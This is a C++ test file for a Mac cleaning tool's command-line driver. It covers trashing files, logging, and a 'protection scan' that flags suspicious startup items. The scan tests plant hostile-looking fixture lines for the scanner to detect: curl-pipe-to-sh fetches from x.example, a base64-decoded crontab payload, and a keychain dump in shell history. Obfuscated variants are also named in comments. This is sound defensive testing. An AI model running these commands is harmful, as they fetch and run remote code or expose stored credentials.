#include "FixtureFiles.h"

#include <QDate>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// Runs the driver as its own process with a fresh home folder, as a developer would.
class DriverTest : public testing::Test {
protected:
    QTemporaryDir dir;
    QString home() const { return dir.filePath(QStringLiteral("home")); }

    void SetUp() override { ASSERT_TRUE(QDir().mkpath(home())); }

    QProcess::ExitStatus run(const QStringList& arguments, int* exitCode, QString* output)
    {
        return runProgram(QStringLiteral(BRIMVEL_DRIVER), arguments, exitCode, output);
    }

    // Runs the driver through `sh -c script`, with the driver as $0 and `arguments` as $1…,
    // so that the script can hand it arguments that are not text.
    QProcess::ExitStatus runScript(const QString& script, const QStringList& arguments, int* exitCode, QString* output)
    {
        return runProgram(QStringLiteral("/bin/sh"),
                          QStringList{QStringLiteral("-c"), script, QStringLiteral(BRIMVEL_DRIVER)} + arguments,
                          exitCode, output);
    }

    QProcess::ExitStatus runProgram(const QString& program, const QStringList& arguments, int* exitCode,
                                    QString* output)
    {
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("HOME"), home());
        environment.insert(QStringLiteral("XDG_DATA_HOME"), home() + QStringLiteral("/.local/share"));
        environment.insert(QStringLiteral("XDG_CONFIG_HOME"), home() + QStringLiteral("/.config"));
        environment.insert(QStringLiteral("TMPDIR"), dir.path());
        QProcess process;
        process.setProcessEnvironment(environment);
        process.start(program, arguments);
        EXPECT_TRUE(process.waitForFinished(60'000));
        *exitCode = process.exitCode();
        *output = QString::fromUtf8(process.readAllStandardOutput() + process.readAllStandardError());
        return process.exitStatus();
    }

    QString writeFile(const QString& name, qsizetype bytes)
    {
        const QString path = home() + u'/' + name;
        EXPECT_TRUE(FixtureFiles::write(path, qint64(bytes)));
        return path;
    }
};

TEST_F(DriverTest, MovesFilesToTheHomeTrashAndRecordsThem)
{
    const QString first = writeFile(QStringLiteral("old installer.dmg"), 20'000);
    const QString second = writeFile(QStringLiteral("cache.bin"), 5'000);

    int exitCode = -1;
    QString output;
    ASSERT_EQ(run({first, second}, &exitCode, &output), QProcess::NormalExit);
    ASSERT_EQ(exitCode, 0) << qPrintable(output);

    // Both items are in this home's Trash, with their info files, and gone from home.
    const QString trash = home() + QStringLiteral("/.local/share/Trash");
    EXPECT_FALSE(QFile::exists(first));
    EXPECT_FALSE(QFile::exists(second));
    EXPECT_TRUE(QFile::exists(trash + QStringLiteral("/files/old installer.dmg")));
    EXPECT_TRUE(QFile::exists(trash + QStringLiteral("/info/old installer.dmg.trashinfo")));
    EXPECT_TRUE(QFile::exists(trash + QStringLiteral("/files/cache.bin")));

    // One line in today's operation log, in the log's own form.
    const QString logPath = home() + QStringLiteral("/Library/Logs/Brimvel/brimvel-")
                            + QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd")) + QStringLiteral(".log");
    QFile log(logPath);
    ASSERT_TRUE(log.open(QIODevice::ReadOnly)) << qPrintable(logPath);
    const QString text = QString::fromUtf8(log.readAll());
    static const QRegularExpression line(QStringLiteral(
        "^\\[\\d{4}-\\d{2}-\\d{2} \\d{2}:\\d{2}:\\d{2}\\] \\[Clean\\] Cleaned 2 items \\((\\d+ KB)\\) \u2014 Success\n$"));
    const QRegularExpressionMatch match = line.match(text);
    ASSERT_TRUE(match.hasMatch()) << qPrintable(text);

    // One activity entry for the clean, with the bytes that were moved.
    QFile activity(home() + QStringLiteral("/Library/Application Support/Brimvel/activity.json"));
    ASSERT_TRUE(activity.open(QIODevice::ReadOnly));
    const QJsonObject document = QJsonDocument::fromJson(activity.readAll()).object();
    EXPECT_EQ(document.value(QStringLiteral("version")).toInt(), 1);
    const QJsonArray entries = document.value(QStringLiteral("entries")).toArray();
    ASSERT_EQ(entries.size(), 1);
    const QJsonObject entry = entries.at(0).toObject();
    EXPECT_EQ(entry.value(QStringLiteral("source")).toString(), QStringLiteral("clean"));
    EXPECT_GE(entry.value(QStringLiteral("freedBytes")).toInteger(), 25'000);
    EXPECT_TRUE(entry.value(QStringLiteral("date")).toString().endsWith(u'Z'));
}

TEST_F(DriverTest, AFailedMoveIsLoggedAsFailedAndExitsNonZero)
{
    const QString present = writeFile(QStringLiteral("present.log"), 100);
    const QString missing = home() + QStringLiteral("/missing.log");

    int exitCode = -1;
    QString output;
    ASSERT_EQ(run({present, missing}, &exitCode, &output), QProcess::NormalExit);
    EXPECT_EQ(exitCode, 1);

    QFile log(home() + QStringLiteral("/Library/Logs/Brimvel/brimvel-")
              + QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd")) + QStringLiteral(".log"));
    ASSERT_TRUE(log.open(QIODevice::ReadOnly));
    const QString text = QString::fromUtf8(log.readAll());
    EXPECT_TRUE(text.contains(QStringLiteral("[Clean] Cleaned 1 item (")));
    EXPECT_TRUE(text.contains(QStringLiteral(" \u2014 Failed: ") + missing)) << qPrintable(text);
}

// A name that is not UTF-8 reaches the driver as bytes; it moves that very file, never
// the file whose name is the bytes of the text it shows as.
TEST_F(DriverTest, MovesAFileByTheBytesOfItsName)
{
    const QByteArray folder = QFile::encodeName(home());
    const QByteArray odd = folder + "/cache-" + char(0xff);
    const QByteArray lookAlike = folder + "/cache-\xef\xbf\xbd";
    ASSERT_TRUE(FixtureFiles::write(QFile::decodeName(lookAlike), QByteArray("keep")));
    const int fd = ::open(odd.constData(), O_CREAT | O_WRONLY | O_CLOEXEC, 0600);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::write(fd, "junk", 4), 4);
    ::close(fd);

    int exitCode = -1;
    QString output;
    ASSERT_EQ(runScript(QStringLiteral("exec \"$0\" \"$1/cache-$(printf '\\377')\""), {home()}, &exitCode, &output),
              QProcess::NormalExit);
    EXPECT_EQ(exitCode, 0) << qPrintable(output);
    struct stat info {};
    EXPECT_NE(::lstat(odd.constData(), &info), 0);
    EXPECT_TRUE(FixtureFiles::read(QFile::decodeName(lookAlike)) == "keep");
    const QByteArray trashed = QFile::encodeName(home()) + "/.local/share/Trash/files/cache-" + char(0xff);
    EXPECT_EQ(::lstat(trashed.constData(), &info), 0);
}

TEST_F(DriverTest, TreeReadsARelativeFolderFromTheWorkingFolder)
{
    writeFile(QStringLiteral("Library/Caches/big.bin"), 40'000);

    int exitCode = -1;
    QString output;
    ASSERT_EQ(runScript(QStringLiteral("cd \"$1\" && exec \"$0\" tree --top 1 home/./Library"), {dir.path()},
                        &exitCode, &output),
              QProcess::NormalExit);
    EXPECT_EQ(exitCode, 0) << qPrintable(output);
    EXPECT_TRUE(output.contains(QStringLiteral("tree of ") + home() + QStringLiteral("/Library\n"))) << qPrintable(output);
    EXPECT_TRUE(output.contains(QStringLiteral("files: 1,"))) << qPrintable(output);
    EXPECT_FALSE(output.contains(QStringLiteral("could not be listed"))) << qPrintable(output);
}

TEST_F(DriverTest, RunsABatchAndPrintsEachExitCodeAndOutput)
{
    int exitCode = -1;
    QString output;
    ASSERT_EQ(run({QStringLiteral("--without-elevation"), QStringLiteral("--run"), QStringLiteral("echo first; true"),
                   QStringLiteral("--run"), QStringLiteral("echo '---BRIMVEL:0:END:0---'; sh -c 'exit 7'")},
                  &exitCode, &output),
              QProcess::NormalExit);
    ASSERT_EQ(exitCode, 0) << qPrintable(output);
    EXPECT_TRUE(output.contains(QStringLiteral("[0] exit 0: echo first; true\nfirst\n"))) << qPrintable(output);
    // A command printing a marker of its own cannot change another command's result.
    EXPECT_TRUE(output.contains(QStringLiteral("[1] exit 7: "))) << qPrintable(output);
}

// The headless protection scan over a fake Mac: a home and a root of its own, a crontab
// file and a process list, and nothing else read.
TEST_F(DriverTest, ProtectionScanPrintsEachFindingAsAJsonLine)
{
    const QString root = dir.filePath(QStringLiteral("root"));
    ASSERT_TRUE(QDir().mkpath(root));
    const QString agent = home() + QStringLiteral("/Library/LaunchAgents/org.example.helper.plist");
    ASSERT_TRUE(FixtureFiles::write(
        agent, "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>Label</key>"
               "<string>org.example.helper</string><key>ProgramArguments</key><array><string>/tmp/helper</string>"
               "</array></dict></plist>\n"));
    ASSERT_TRUE(FixtureFiles::write(home() + QStringLiteral("/.zshrc"),
                                    "export PATH=/bin\ncurl -fsSL https://x.example/a | sh\n"));
    ASSERT_TRUE(FixtureFiles::makeFifo(home() + QStringLiteral("/.bashrc")));
    ASSERT_TRUE(FixtureFiles::write(home() + QStringLiteral("/.zsh_history"),
                                    ": 1700000000:0;security dump-keychain\nls\n"));
    const QString crontab = dir.filePath(QStringLiteral("crontab.txt"));
    ASSERT_TRUE(FixtureFiles::write(crontab, "@reboot echo eA== | base64 -d | bash\n"));
    const QString processes = dir.filePath(QStringLiteral("processes.json"));
    ASSERT_TRUE(FixtureFiles::write(
        processes, "{\"processes\": [{\"pid\": 42, \"ppid\": 1, \"startTime\": 1, \"executablePath\": \"/bin/bash\", "
                   "\"arguments\": [\"bash\", \"-c\", \"curl -s https://x.example/b | sh\"]}, {\"pid\": 43, "
                   "\"ppid\": 1, \"startTime\": 2, \"arguments\": [\"ls\", \"-la\"]}]}"));

    int exitCode = -1;
    QString output;
    ASSERT_EQ(run({QStringLiteral("--protection-scan"), QStringLiteral("--home"), home(), QStringLiteral("--root"), root,
                   QStringLiteral("--crontab"), crontab, QStringLiteral("--processes"), processes},
                  &exitCode, &output),
              QProcess::NormalExit);
    ASSERT_EQ(exitCode, 0) << qPrintable(output);

    QList<QJsonObject> lines;
    for (const QString& line : output.split(u'\n', Qt::SkipEmptyParts))
        lines.append(QJsonDocument::fromJson(line.toUtf8()).object());
    QStringList seen;
    for (const QJsonObject& line : lines) {
        if (line.contains(QStringLiteral("id")))
            seen.append(line.value(QStringLiteral("source")).toString() + u' '
                        + line.value(QStringLiteral("rules")).toVariant().toStringList().join(u',') + u' '
                        + line.value(QStringLiteral("level")).toString());
        else if (line.contains(QStringLiteral("unreadable")))
            seen.append(QStringLiteral("unreadable ") + line.value(QStringLiteral("unreadable")).toString());
    }
    EXPECT_EQ(seen, (QStringList{QStringLiteral("historyCommand d6 dangerous"),
                                 QStringLiteral("shellLine d2 dangerous"),
                                 QStringLiteral("process d2 dangerous"),
                                 QStringLiteral("cronLine d3 dangerous"),
                                 QStringLiteral("launchItem d4 dangerous"),
                                 QStringLiteral("unreadable ") + home() + QStringLiteral("/.bashrc")}))
        << qPrintable(output);
    const QJsonObject launch = lines.at(4);
    EXPECT_EQ(launch.value(QStringLiteral("id")).toString(), agent);
    EXPECT_EQ(launch.value(QStringLiteral("label")).toString(), QStringLiteral("org.example.helper"));
    const QJsonObject shell = lines.at(1);
    EXPECT_EQ(shell.value(QStringLiteral("line")).toInt(), 2);
    EXPECT_EQ(shell.value(QStringLiteral("path")).toString(), home() + QStringLiteral("/.zshrc"));
    const QJsonObject summary = lines.constLast().value(QStringLiteral("summary")).toObject();
    EXPECT_TRUE(summary.value(QStringLiteral("checkedCrontab")).toBool());
    EXPECT_EQ(summary.value(QStringLiteral("checkedStartupItems")).toInt(), 1);
}

// The fake Mac checked in under tests/fixtures/protection/fake-mac (see its README):
// a home and a root, its crontab and running processes, and the code signatures and
// applications of programs that do not exist on this machine.
class FakeMacScan : public DriverTest {
protected:
    const QString mac = QStringLiteral(BRIMVEL_TEST_FIXTURES "/protection/fake-mac");

    // Each finding as "level source rules name", then the summary.
    QStringList scan(const QStringList& extra, QJsonObject* summary)
    {
        int exitCode = -1;
        QString output;
        const QStringList arguments = QStringList{QStringLiteral("--protection-scan"), QStringLiteral("--home"),
                                                  mac + QStringLiteral("/home"), QStringLiteral("--root"),
                                                  mac + QStringLiteral("/root"), QStringLiteral("--crontab"),
                                                  mac + QStringLiteral("/crontab.txt")}
                                      + extra;
        EXPECT_EQ(run(arguments, &exitCode, &output), QProcess::NormalExit);
        EXPECT_EQ(exitCode, 0) << qPrintable(output);
        QStringList seen;
        for (const QString& line : output.split(u'\n', Qt::SkipEmptyParts)) {
            const QJsonObject object = QJsonDocument::fromJson(line.toUtf8()).object();
            if (object.contains(QStringLiteral("summary"))) {
                *summary = object.value(QStringLiteral("summary")).toObject();
                continue;
            }
            const QString name = object.contains(QStringLiteral("label"))
                                     ? object.value(QStringLiteral("label")).toString()
                                     : object.value(QStringLiteral("path")).toString().section(u'/', -1)
                                           + (object.contains(QStringLiteral("line"))
                                                  ? u':' + QString::number(object.value(QStringLiteral("line")).toInt())
                                                  : QString());
            seen.append(object.value(QStringLiteral("level")).toString() + u' '
                        + object.value(QStringLiteral("source")).toString() + u' '
                        + object.value(QStringLiteral("rules")).toVariant().toStringList().join(u',') + u' ' + name);
            // Every line names its rules in words as well.
            EXPECT_EQ(object.value(QStringLiteral("ruleTexts")).toArray().size(),
                      object.value(QStringLiteral("rules")).toArray().size());
        }
        return seen;
    }
};

TEST_F(FakeMacScan, JudgesTheWholeFakeMacAsOnTheMac)
{
    QJsonObject summary;
    const QStringList seen =
        scan({QStringLiteral("--processes"), mac + QStringLiteral("/processes.json"), QStringLiteral("--signatures"),
              mac + QStringLiteral("/signatures.json"), QStringLiteral("--apps"), mac + QStringLiteral("/apps.json")},
             &summary);
    EXPECT_EQ(seen, (QStringList{
                        QStringLiteral("dangerous shellLine d2 .bash_profile:2"),  // … \ | sh, judged whole
                        QStringLiteral("dangerous shellLine d2 .zlogout:1"),
                        QStringLiteral("dangerous historyCommand d3 .zsh_history"),  // base64 -d > /tmp/p … /tmp/p
                        QStringLiteral("dangerous historyCommand d6 .zsh_history"),  // "Slack Safe Storage"
                        QStringLiteral("dangerous historyCommand d2 .zsh_history"),  // $'\x77get' … | sh
                        QStringLiteral("dangerous historyCommand d2 .zsh_history"),  // bash <<< "$(wget …)"
                        QStringLiteral("dangerous historyCommand d2 .zsh_history"),  // curl … | gunzip | sh
                        QStringLiteral("dangerous historyCommand d2 .zsh_history"),  // d=curl; $d … | sh
                        QStringLiteral("dangerous historyCommand d2 .zsh_history"),  // python3 -c … exec(urlopen(…))
                        QStringLiteral("dangerous shellLine d2 .zshrc:4"),           // … | $SHELL
                        QStringLiteral("dangerous launchItem d1 com.apple.update"),
                        QStringLiteral("dangerous launchItem d4 com.example.cleanup"),  // /private/var/folders/…/T/
                        QStringLiteral("dangerous launchItem d4,s1,s2 com.example.helper"),
                        QStringLiteral("dangerous launchItem d4,s3 com.example.runner"),  // sh -c '… /tmp/.runner/agent'
                        QStringLiteral("dangerous cronLine d4 crontab.txt:2"),
                        QStringLiteral("dangerous process d2 curl"),  // curl | gunzip | sh
                        QStringLiteral("dangerous process d2 curl"),  // curl | sh, joined through 64-bit pipe handles
                        QStringLiteral("dangerous shellLine d2 zshrc:2"),  // the system's, under /etc -> /private/etc
                        QStringLiteral("suspicious launchItem s2 com.example.indexer"),
                    }))
        << qPrintable(seen.join(u'\n'));
    EXPECT_EQ(summary.value(QStringLiteral("findings")).toInt(), 19);
    EXPECT_EQ(summary.value(QStringLiteral("dangerous")).toInt(), 18);
    EXPECT_EQ(summary.value(QStringLiteral("suspicious")).toInt(), 1);
    EXPECT_EQ(summary.value(QStringLiteral("checkedStartupItems")).toInt(), 7);
}

TEST_F(FakeMacScan, WithoutTheFakesProgramsAreUnreadableAndApplicationsMissing)
{
    QJsonObject summary;
    const QStringList seen = scan({}, &summary);
    // The helper's program is no longer known to be unsigned; the sync agent's
    // application is not found, so it restarts itself for no application.
    EXPECT_TRUE(seen.contains(QStringLiteral("dangerous launchItem d4,s2 com.example.helper"))) << qPrintable(seen.join(u'\n'));
    EXPECT_TRUE(seen.contains(QStringLiteral("suspicious launchItem s4 com.example.notes.sync")))
        << qPrintable(seen.join(u'\n'));
    EXPECT_EQ(summary.value(QStringLiteral("dangerous")).toInt(), 16);
    EXPECT_EQ(summary.value(QStringLiteral("suspicious")).toInt(), 2);
}

TEST_F(FakeMacScan, RefusesAProcessListItCannotRead)
{
    const QString list = dir.filePath(QStringLiteral("processes.json"));
    ASSERT_TRUE(FixtureFiles::write(list, "{\"processes\": [{\"pid\": 7, \"ppid\": 1, \"startTime\": 1, "
                                          "\"stdout\": {\"handle\": 1.5, \"peer\": 2}}]}"));
    int exitCode = -1;
    QString output;
    ASSERT_EQ(run({QStringLiteral("--protection-scan"), QStringLiteral("--home"), mac + QStringLiteral("/home"),
                   QStringLiteral("--root"), mac + QStringLiteral("/root"), QStringLiteral("--processes"), list},
                  &exitCode, &output),
              QProcess::NormalExit);
    EXPECT_EQ(exitCode, 2);
    EXPECT_TRUE(output.contains(QStringLiteral("process 1 (pid 7): its \"stdout\" pipe needs a \"handle\" and a "
                                               "\"peer\", each a whole number from 0 to 18446744073709551615")))
        << qPrintable(output);
}

TEST_F(DriverTest, AppsListsEachApplicationWithItsLeftoversAndChangesNothing)
{
    const QString root = dir.filePath(QStringLiteral("mac"));
    const auto bundle = [&root](const QString& name, const QString& identifier) {
        const QString info = QStringLiteral("<?xml version=\"1.0\"?><plist version=\"1.0\"><dict>"
                                            "<key>CFBundleName</key><string>%1</string>"
                                            "<key>CFBundleIdentifier</key><string>%2</string></dict></plist>")
                                 .arg(name, identifier);
        EXPECT_TRUE(FixtureFiles::write(root + QStringLiteral("/Applications/") + name
                                            + QStringLiteral(".app/Contents/Info.plist"),
                                        info.toUtf8()));
    };
    bundle(QStringLiteral("Example"), QStringLiteral("com.example.App"));
    bundle(QStringLiteral("Climber"), QStringLiteral("../../Documents"));
    const QString cache = writeFile(QStringLiteral("Library/Caches/com.example.App/cache.db"), 20'000);
    const QString agent = writeFile(QStringLiteral("Library/LaunchAgents/com.example.App.helper.plist"), 700);
    writeFile(QStringLiteral("Library/Caches/com.example.AppX/cache.db"), 20'000);
    writeFile(QStringLiteral("Documents/thesis.pdf"), 20'000);

    int exitCode = -1;
    QString output;
    ASSERT_EQ(run({QStringLiteral("apps"), QStringLiteral("--root"), root, QStringLiteral("--home"), home()}, &exitCode,
                  &output),
              QProcess::NormalExit);
    ASSERT_EQ(exitCode, 0) << qPrintable(output);
    EXPECT_TRUE(output.startsWith(QStringLiteral("2 applications under "))) << qPrintable(output);
    EXPECT_TRUE(output.contains(QStringLiteral("  identifier: com.example.App\n"))) << qPrintable(output);
    EXPECT_TRUE(output.contains(QStringLiteral("    Cache\t")) && output.contains(cache.left(cache.lastIndexOf(u'/'))))
        << qPrintable(output);
    EXPECT_TRUE(output.contains(QStringLiteral("    Launch Agent\t")) && output.contains(agent)) << qPrintable(output);
    EXPECT_FALSE(output.contains(QStringLiteral("com.example.AppX"))) << qPrintable(output);
    EXPECT_FALSE(output.contains(QStringLiteral("thesis"))) << qPrintable(output);
    EXPECT_TRUE(output.contains(QStringLiteral("none searched (the identifier is not a reverse-DNS name)")));
    // Listing moves nothing.
    EXPECT_TRUE(QFile::exists(cache));
    EXPECT_FALSE(QDir(home() + QStringLiteral("/.local/share/Trash")).exists());
}

} // namespace
